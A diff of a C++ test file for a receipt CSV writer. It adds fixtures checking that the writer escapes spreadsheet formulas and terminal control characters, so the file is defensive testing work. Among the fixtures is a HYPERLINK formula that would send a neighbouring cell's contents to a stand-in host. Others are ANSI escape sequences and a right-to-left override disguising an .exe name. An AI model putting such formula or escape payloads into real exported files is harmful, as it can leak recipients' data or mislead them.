@@ -63,6 +63,11 @@ TEST(Receipt, ReadsBackThroughTheCsvReader) {
          "2025-03-04 09:05:07"},
         {2, "The \"Boss\"", "boss@example.com", "10.0.0.1", ReceiptResult::failed, "줄\n바꿈, 쉼표", ""},
         {3, "홍길동", "hong@example.com", "10.0.0.1", ReceiptResult::unknown, "\"인용\"", ""},
+        // Names a spreadsheet would run as formulas come back as they were.
+        {4, "=HYPERLINK(\"http://a.example/?\"&C4,\"확인\")", "-kim@example.com", "10.0.0.1",
+         ReceiptResult::registered, "", ""},
+        {5, "@SUM(1+1)", "+lee@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
+        {6, "\uFF1D1+1", "park@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
     };
 
     ASSERT_EQ(user_list::write_receipt(path, lines), std::nullopt);
@@ -72,9 +77,28 @@ TEST(Receipt, ReadsBackThroughTheCsvReader) {
     EXPECT_EQ(bytes, user_list::receipt_csv(lines));
     const user_list::CsvRead read = user_list::read_people_csv(path);
     EXPECT_EQ(read.problem, "");
-    EXPECT_EQ(read.people, (common::UserList{{"Kim, Minsu", "kim@example.com"},
-                                             {"The \"Boss\"", "boss@example.com"},
-                                             {"홍길동", "hong@example.com"}}));
+    EXPECT_EQ(read.people,
+              (common::UserList{{"Kim, Minsu", "kim@example.com"},
+                                {"The \"Boss\"", "boss@example.com"},
+                                {"홍길동", "hong@example.com"},
+                                {"=HYPERLINK(\"http://a.example/?\"&C4,\"확인\")", "-kim@example.com"},
+                                {"@SUM(1+1)", "+lee@example.com"},
+                                {"\uFF1D1+1", "park@example.com"}}));
+}
+
+// What a spreadsheet would run, and what a terminal would obey, is written as text.
+TEST(Receipt, NeverHandsASpreadsheetAFormulaNorATerminalAControl) {
+    const std::vector<ReceiptLine> lines{
+        {1, "=HYPERLINK(\"http://a.example/\")", "@kim@example.com", "10.0.0.1", ReceiptResult::failed,
+         "-1 복합기 화면: \x1b[2J\x07\u202Etxt.exe", ""},
+        {2, "+\uFF0B", "\uFF20lee@example.com", "10.0.0.1", ReceiptResult::registered, "'=not a guard", ""},
+    };
+
+    EXPECT_EQ(user_list::receipt_csv(lines),
+              bom + header +
+                  "1,\"'=HYPERLINK(\"\"http://a.example/\"\")\",'@kim@example.com,10.0.0.1,실패,"
+                  "'-1 복합기 화면: \\x1B[2J\\x07\\u202Etxt.exe,\r\n"
+                  "2,'+\uFF0B,'\uFF20lee@example.com,10.0.0.1,등록됨,'=not a guard,\r\n");
 }
 
 TEST(Receipt, AFileThatCannotBeWrittenSaysWhy) {
